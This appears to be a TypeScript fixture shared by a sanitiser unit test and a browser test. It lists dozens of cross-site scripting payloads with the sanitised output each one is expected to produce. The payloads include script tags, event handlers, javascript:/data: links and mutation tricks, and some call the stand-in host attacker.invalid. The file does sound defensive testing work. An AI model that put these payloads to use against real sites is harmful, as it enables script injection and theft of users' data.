// Hostile notice texts, shared by the sanitiser's unit test and the notices screen's browser
// test. Every payload that could run sets HOSTILE_FLAG on window, opens a dialog or sends a
// request to HOSTILE_ORIGIN; `html` is what the sanitiser must leave and `text` what a reader
// then sees (some of it reads like code: as text it is harmless).

/** Set on window by any payload that runs. */
export const HOSTILE_FLAG = '__numoraHostileRan';
/** An origin no request of the app may reach. */
export const HOSTILE_ORIGIN = 'http://attacker.invalid';

/**
 * The assignment holds no blank, quote, angle bracket or ampersand, so the same text fits a script
 * body, a quoted attribute, an unquoted one and a javascript: address. In
 * OnErRoR=window.__numoraHostileRan=1 the first equals sign ends the attribute name and the second
 * belongs to the value; a blank would cut the handler short. It needs no escaping where it
 * survives as plain text, so html and text can both splice it in unchanged. The srcdoc case puts
 * "parent." before it, because a frame has its own window and the flag would otherwise be set
 * there.
 */
const RUN = `window.${HOSTILE_FLAG}=1`;
/**
 * Leaves the flag unset, so a check of the flag alone misses the cases that use it: svg onload,
 * input onfocus and marquee onstart. What shows that it ran is the attempted request, not a reply,
 * since names under .invalid are reserved and never resolve. The single quotes around the address
 * fit inside the double-quoted attributes of those three cases; in a single-quoted attribute the
 * first of them would end the value.
 */
const CALL = `fetch('${HOSTILE_ORIGIN}/x')`;
/**
 * Neither sets the flag nor sends a request: a dialog is the only trace it leaves, and in a real
 * browser that dialog blocks the page's scripts until it is closed. It has no blanks or quotes, so
 * it works both in the quoted handlers of the details and body cases and in the unquoted onerror
 * of the table cell case, where the closing angle bracket ends the value.
 */
const ALERT = 'alert(document.domain)';

/**
 * One case, with the same result given in two forms. html is serialised markup, so text characters
 * are escaped in it, while text is what those characters become once the markup is parsed again:
 * the entity-encoded script keeps &lt;script&gt; in html and reads <script> in text. The text
 * joins the text nodes with nothing between them, so line breaks and list items leave no gap, as
 * in LinebreakOneTwoThreeus. Change both together when an expectation moves, or the two will
 * describe different results.
 */
export interface HostileHtml {
  /** What the case tries. */
  readonly name: string;
  readonly input: string;
  /** The sanitiser's exact output. */
  readonly html: string;
  /** The text a reader sees once it is shown. */
  readonly text: string;
}

/**
 * The expectations fix which content goes and which stays. Script, style, svg, math and template
 * lose their contents too, so "svg link" disappears and only the trailing "svg" is left; object,
 * form, button, details, marquee, div, table and unknown elements are unwrapped and keep their
 * text. A link with a relative, protocol-relative or non-http address stays as a bare a element,
 * and a kept http or https address gains the fixed target and rel. The noscript case gives an
 * empty paragraph only if noscript is parsed as markup, as with scripting off; otherwise it ends
 * at the first closing tag.
 */
export const HOSTILE_HTML: readonly HostileHtml[] = [
  { name: 'script tag', input: `<script>${RUN}</script>Hello`, html: 'Hello', text: 'Hello' },
  {
    name: 'mixed-case script tag',
    input: `<ScRiPt>${RUN}</sCrIpT>Mixed`,
    html: 'Mixed',
    text: 'Mixed',
  },
  {
    name: 'script with a source',
    input: `<script src="${HOSTILE_ORIGIN}/x.js"></script>Sourced`,
    html: 'Sourced',
    text: 'Sourced',
  },
  {
    name: 'img onerror',
    input: `<img src=x onerror="${RUN}">Picture`,
    html: `Picture`,
    text: `Picture`,
  },
  {
    name: 'upper-case img with an unquoted handler',
    input: `<IMG SRC=x OnErRoR=${RUN}>Upper`,
    html: `Upper`,
    text: `Upper`,
  },
  {
    name: 'svg onload',
    input: `<svg onload="${CALL}"><circle r="5"/></svg>Shape`,
    html: `Shape`,
    text: `Shape`,
  },
  {
    name: 'script inside svg',
    input: `<svg><script>${RUN}</script></svg>Svg script`,
    html: `Svg script`,
    text: `Svg script`,
  },
  {
    name: 'javascript: link',
    input: `<a href="javascript:${RUN}">Click</a>`,
    html: `<a>Click</a>`,
    text: `Click`,
  },
  {
    name: 'mixed-case javascript: link',
    input: `<a href="JaVaScRiPt:${RUN}">Mixed case</a>`,
    html: `<a>Mixed case</a>`,
    text: `Mixed case`,
  },
  {
    name: 'javascript: link split by an encoded tab',
    input: `<a href="java&#x09;script:${RUN}">Tab inside</a>`,
    html: `<a>Tab inside</a>`,
    text: `Tab inside`,
  },
  {
    name: 'javascript: link written in decimal entities',
    input: `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${RUN}">Entities</a>`,
    html: `<a>Entities</a>`,
    text: `Entities`,
  },
  {
    name: 'javascript: link with a hex entity and &colon;',
    input: `<a href="&#x6A;avascript&colon;${RUN}">Hex entity</a>`,
    html: `<a>Hex entity</a>`,
    text: `Hex entity`,
  },
  {
    name: 'javascript: link after blanks',
    input: `<a href="  javascript:${RUN}">Leading blanks</a>`,
    html: `<a>Leading blanks</a>`,
    text: `Leading blanks`,
  },
  {
    name: 'javascript: link after a control character',
    input: `<a href="\u0001javascript:${RUN}">Control character</a>`,
    html: `<a>Control character</a>`,
    text: `Control character`,
  },
  {
    name: 'data: link in base64',
    input: `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Data link</a>`,
    html: `<a>Data link</a>`,
    text: `Data link`,
  },
  {
    name: 'upper-case data: link',
    input: `<a href="DATA:text/html,&lt;script&gt;${RUN}&lt;/script&gt;">Data upper</a>`,
    html: `<a>Data upper</a>`,
    text: `Data upper`,
  },
  {
    name: 'vbscript: link',
    input: `<a href="vbscript:msgbox(1)">VB</a>`,
    html: `<a>VB</a>`,
    text: `VB`,
  },
  {
    name: 'protocol-relative link to another origin',
    input: `<a href="//attacker.invalid/x">Protocol-relative</a>`,
    html: `<a>Protocol-relative</a>`,
    text: `Protocol-relative`,
  },
  {
    name: 'relative link',
    input: `<a href="/files/x.png">Relative</a>`,
    html: `<a>Relative</a>`,
    text: `Relative`,
  },
  {
    name: 'https link with onclick',
    input: `<a href="https://numora.example/help" onclick="${RUN}">Help</a>`,
    html: `<a href="https://numora.example/help" target="_blank" rel="noopener noreferrer">Help</a>`,
    text: `Help`,
  },
  {
    name: 'http link with its own target and rel',
    input: `<a href="http://numora.example/" target="_self" rel="opener">Site</a>`,
    html: `<a href="http://numora.example/" target="_blank" rel="noopener noreferrer">Site</a>`,
    text: `Site`,
  },
  {
    name: 'https link whose address breaks out into a script',
    input: `<a href="https://numora.example/?q=&quot;&gt;&lt;script&gt;${RUN}&lt;/script&gt;">Quoted</a>`,
    html: `<a>Quoted</a>`,
    text: `Quoted`,
  },
  {
    name: 'iframe',
    input: `<iframe src="${HOSTILE_ORIGIN}/"></iframe>Framed`,
    html: `Framed`,
    text: `Framed`,
  },
  {
    name: 'iframe srcdoc',
    input: `<iframe srcdoc="<script>parent.${RUN}</script>"></iframe>Srcdoc`,
    html: `Srcdoc`,
    text: `Srcdoc`,
  },
  {
    name: 'style element',
    input: `<style>body{display:none}</style>Styled`,
    html: `Styled`,
    text: `Styled`,
  },
  {
    name: 'style attribute',
    input: `<p style="background:url(${HOSTILE_ORIGIN}/x.png)">Style attribute</p>`,
    html: `<p>Style attribute</p>`,
    text: `Style attribute`,
  },
  {
    name: 'event, class, id, data, aria and title attributes',
    input: `<span onmouseover="${RUN}" class="x" id="y" data-x="1" aria-label="z" title="t">Hover</span>`,
    html: `<span>Hover</span>`,
    text: `Hover`,
  },
  {
    name: 'form with an MPIN field',
    input: `<form action="${HOSTILE_ORIGIN}/"><input name="mpin"><button>Send</button></form>`,
    html: `Send`,
    text: `Send`,
  },
  {
    name: 'object',
    input: `<object data="${HOSTILE_ORIGIN}/x.swf">Object</object>`,
    html: `Object`,
    text: `Object`,
  },
  {
    name: 'embed',
    input: `<embed src="${HOSTILE_ORIGIN}/x">Embed`,
    html: `Embed`,
    text: `Embed`,
  },
  {
    name: 'math with a javascript: link',
    input: `<math><mi xlink:href="javascript:${RUN}">Math</mi></math>After math`,
    html: `After math`,
    text: `After math`,
  },
  {
    name: 'image beacon to another origin',
    input: `<img src="${HOSTILE_ORIGIN}/beacon.png">Beacon`,
    html: `Beacon`,
    text: `Beacon`,
  },
  {
    name: 'entity-encoded script',
    input: `&lt;script&gt;${RUN}&lt;/script&gt;`,
    html: `&lt;script&gt;${RUN}&lt;/script&gt;`,
    text: `<script>${RUN}</script>`,
  },
  {
    name: 'script tag nested in a broken tag',
    input: `<scr<script>ipt>${RUN}</script>`,
    html: `ipt&gt;${RUN}`,
    text: `ipt>${RUN}`,
  },
  {
    name: 'unclosed formatting',
    input: `<b>Bold <i>unclosed`,
    html: `<b>Bold <i>unclosed</i></b>`,
    text: `Bold unclosed`,
  },
  {
    name: 'unclosed paragraph and link',
    input: `<p>Open <a href="https://numora.example/">link`,
    html: `<p>Open <a href="https://numora.example/" target="_blank" rel="noopener noreferrer">link</a></p>`,
    text: `Open link`,
  },
  {
    name: 'div around a paragraph',
    input: `<div><p>Nested</p></div>`,
    html: `<p>Nested</p>`,
    text: `Nested`,
  },
  {
    name: 'base element',
    input: `<base href="${HOSTILE_ORIGIN}/">Base`,
    html: `Base`,
    text: `Base`,
  },
  {
    name: 'meta refresh',
    input: `<meta http-equiv="refresh" content="0;url=${HOSTILE_ORIGIN}/">Meta`,
    html: `Meta`,
    text: `Meta`,
  },
  {
    name: 'style sheet link',
    input: `<link rel="stylesheet" href="${HOSTILE_ORIGIN}/x.css">Link`,
    html: `Link`,
    text: `Link`,
  },
  {
    name: 'details ontoggle',
    input: `<details open ontoggle="${ALERT}">Toggle</details>`,
    html: `Toggle`,
    text: `Toggle`,
  },
  {
    name: 'video source onerror',
    input: `<video><source onerror="${RUN}"></video>Video`,
    html: `Video`,
    text: `Video`,
  },
  {
    name: 'autofocus input onfocus',
    input: `<input autofocus onfocus="${CALL}">Input`,
    html: `Input`,
    text: `Input`,
  },
  {
    name: 'noscript attribute break-out',
    input: `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`,
    html: `<p></p>`,
    text: ``,
  },
  {
    name: 'img inside svg style',
    input: `<svg><style><img src=x onerror=${RUN}></style></svg>Svg style`,
    html: `Svg style`,
    text: `Svg style`,
  },
  {
    name: 'script inside template',
    input: `<template><script>${RUN}</script></template>Template`,
    html: `Template`,
    text: `Template`,
  },
  {
    name: 'null byte inside a script tag',
    input: `<scr\u0000ipt>${RUN}</scr\u0000ipt>Null byte`,
    html: `${RUN}Null byte`,
    text: `${RUN}Null byte`,
  },
  {
    name: 'styled link',
    input: `<a href="https://numora.example/" style="color:red">Styled link</a>`,
    html: `<a href="https://numora.example/" target="_blank" rel="noopener noreferrer">Styled link</a>`,
    text: `Styled link`,
  },
  {
    name: 'bold with onclick beside emphasis',
    input: `<b onclick="${RUN}">Bold click</b> <em>fine</em>`,
    html: `<b>Bold click</b> <em>fine</em>`,
    text: `Bold click fine`,
  },
  {
    name: 'every allowed element',
    input: `<p>Line<br/>break</p><ul><li>One</li><li>Two</li></ul><ol><li>Three</li></ol><u>u</u><strong>s</strong>`,
    html: `<p>Line<br>break</p><ul><li>One</li><li>Two</li></ul><ol><li>Three</li></ol><u>u</u><strong>s</strong>`,
    text: `LinebreakOneTwoThreeus`,
  },
  {
    name: 'img inside a comment',
    input: `<!--<img src=x onerror=${RUN}>-->Comment`,
    html: `Comment`,
    text: `Comment`,
  },
  {
    name: 'script inside CDATA',
    input: `<![CDATA[<script>${RUN}</script>]]>Cdata`,
    html: `${RUN}]]&gt;Cdata`,
    text: `${RUN}]]>Cdata`,
  },
  {
    name: 'img inside a table cell',
    input: `<table><tr><td>Cell<img src=x onerror=${ALERT}></td></tr></table>`,
    html: `Cell`,
    text: `Cell`,
  },
  {
    name: 'img inside a link with target _top',
    input: `<a href="https://x.example/" target="_top"><img src=x onerror=${RUN}>Image link</a>`,
    html: `<a href="https://x.example/" target="_blank" rel="noopener noreferrer">Image link</a>`,
    text: `Image link`,
  },
  {
    name: 'body onload',
    input: `<body onload="${ALERT}">Body</body>`,
    html: `Body`,
    text: `Body`,
  },
  {
    name: 'marquee onstart',
    input: `<marquee onstart="${CALL}">Marquee</marquee>`,
    html: `Marquee`,
    text: `Marquee`,
  },
  {
    name: 'unknown element with onclick',
    input: `<x onclick="${RUN}">Unknown</x>`,
    html: `Unknown`,
    text: `Unknown`,
  },
  {
    name: 'attribute break-out before a script',
    input: `"><script>${RUN}</script>`,
    html: `"&gt;`,
    text: `">`,
  },
  {
    name: 'unquoted handler on a link',
    input: `<a href="https://numora.example/" onmouseover=${RUN}>Unquoted</a>`,
    html: `<a href="https://numora.example/" target="_blank" rel="noopener noreferrer">Unquoted</a>`,
    text: `Unquoted`,
  },
  {
    name: 'svg link',
    input: `<svg><a xlink:href="javascript:${RUN}"><text>svg link</text></a></svg>svg`,
    html: `svg`,
    text: `svg`,
  },
  {
    name: 'entity-encoded img inside a span',
    input: `<span>&lt;img src=x onerror=${RUN}&gt;</span>`,
    html: `<span>&lt;img src=x onerror=${RUN}&gt;</span>`,
    text: `<img src=x onerror=${RUN}>`,
  },
];
